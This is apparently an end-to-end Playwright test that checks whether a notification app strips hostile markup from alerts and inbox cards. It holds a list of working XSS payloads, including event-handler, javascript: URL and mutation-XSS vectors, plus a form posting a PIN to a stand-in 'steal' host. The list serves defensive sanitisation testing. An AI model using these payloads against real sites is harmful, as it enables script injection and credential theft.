/*
 * Sends one notification holding a whole corpus of hostile markup and checks what the app makes of
 * it, first in the alert and then in the inbox card. Three traces are watched: `window.__xss`,
 * which a script that ran would set; `remote`, which collects requests to the outside host; and
 * the elements `survivors` finds in the rendered text. The two traces are read last, after the
 * remaining links have been clicked.
 */
import { Page, expect, test } from '@playwright/test';
import { sendNotification, signInAsDemoStudent, standInForOutsidePages } from './journey-helpers';
import { readStorage } from './fixtures';

// Each vector would set window.__xss, fetch a remote pixel, or put a control in the card.
const CORPUS = [
  '<img src=x onerror="window.__xss=1">',
  '<svg onload="window.__xss=2"></svg>',
  '<a href="javascript:window.__xss=3">tap me</a>',
  '<a href="jAvAsCrIpT:window.__xss=4">tap me too</a>',
  '<iframe src="javascript:parent.__xss=5"></iframe>',
  '<object data="javascript:window.__xss=6"></object>',
  '<form action="https://elsewhere.example/steal"><input name="pin"><button>Press me</button></form>',
  '<img src="//elsewhere.example/pixel.png">',
  '<img src="https://elsewhere.example/pixel.png">',
  '<style>ion-card{display:none}</style>',
  '<details open ontoggle="window.__xss=7">Details</details>',
  '<h1>Big heading</h1><table><tr><td>cell</td></tr></table>',
  // Last: its unclosed <style> takes the rest of the text with it, as a browser reads it.
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=8">',
];

/** What of the corpus survived in an element: controls, frames, remote images. */
async function survivors(page: Page, selector: string): Promise<string[]> {
  // `evaluateAll` does not wait, and gives an empty list when nothing matches the selector, so
  // callers first wait for text inside the element. An image passes if its resolved address is on
  // the app's own origin; `//elsewhere.example/pixel.png` resolves to another and is reported.
  // Controls inside `ion-button` or `.read-marker` are left out. The first 80 characters of each
  // find show in the failure message.
  return page.locator(selector).evaluateAll((roots) =>
    roots.flatMap((root) =>
      [
        ...root.querySelectorAll(
          'form, input, button:not(.alert-button), iframe, object, embed, style, svg, details, img, [onerror], [onload]',
        ),
      ]
        .filter(
          (element) =>
            !(
              element.tagName === 'IMG' &&
              (element as HTMLImageElement).src.startsWith(location.origin)
            ),
        )
        .filter((element) => !element.closest('ion-button, .read-marker'))
        .map((element) => element.outerHTML.slice(0, 80)),
    ),
  );
}

test('author markup runs nothing, fetches nothing remote and keeps its text, in the alert and the card', async ({
  page,
  context,
  request,
}) => {
  await standInForOutsidePages(context);
  const remote: string[] = [];
  await context.route(/elsewhere\.example/, (route) => {
    remote.push(route.request().url());
    return route.abort();
  });
  // Signed in through the screens, so the relay holds this device's student channels.
  await page.goto('/');
  await signInAsDemoStudent(page);
  // The send must wait until the channel is stored, or the push could miss this device. Storage
  // may hold nothing yet, hence the empty list.
  await expect
    .poll(async () =>
      ((await readStorage<{ name: string }[]>(page, 'channels')) ?? []).map((c) => c.name),
    )
    .toContain('student');

  // The time in base 36 sets this title apart from those of other runs on the same server.
  const title = `Markup ${Date.now().toString(36)}`;
  await sendNotification(request, { topic: 'student', title, description: CORPUS.join('\n') });

  const alert = page.locator('ion-alert.notification-alert', { hasText: title });
  await expect(alert).toBeVisible();
  // This text stood in a form button and the next in a heading: the words must stay although the
  // button goes.
  await expect(alert.locator('.alert-message')).toContainText('Press me');
  await expect(alert.locator('.alert-message')).toContainText('Big heading');
  expect(await survivors(page, 'ion-alert.notification-alert .alert-message')).toEqual([]);
  await alert.locator('button', { hasText: 'Ok' }).click();

  const card = page.locator('notification-preview', {
    has: page.locator('.notification-title', { hasText: title }),
  });
  // The card is opened first, so that the checks run on the full description.
  await card.locator('.read-more').click();
  const description = card.locator('.description');
  await expect(description).toContainText('Press me');
  await expect(description.locator('h1')).toHaveText('Big heading');
  // The selector takes in the descriptions of all cards on the page, not just this one.
  expect(await survivors(page, 'notification-preview .description')).toEqual([]);
  // A heading never outgrows the card's title.
  const [heading, cardTitle] = await Promise.all([
    description.locator('h1').evaluate((h) => parseFloat(getComputedStyle(h).fontSize)),
    card.locator('.notification-title').evaluate((t) => parseFloat(getComputedStyle(t).fontSize)),
  ]);
  // Computed sizes come as text such as "20px", which `parseFloat` turns into 20 for the
  // comparison.
  expect(heading).toBeLessThanOrEqual(cardTitle);

  // A link that kept its `javascript:` address would run on this click. With no links left the
  // loop does nothing.
  for (const link of await description.locator('a').all()) await link.click();
  // Leaves late handlers and requests 200 ms to show up before the two traces are read.
  await page.waitForTimeout(200);
  expect(await page.evaluate(() => (window as { __xss?: number }).__xss)).toBeUndefined();
  expect(remote).toEqual([]);
});
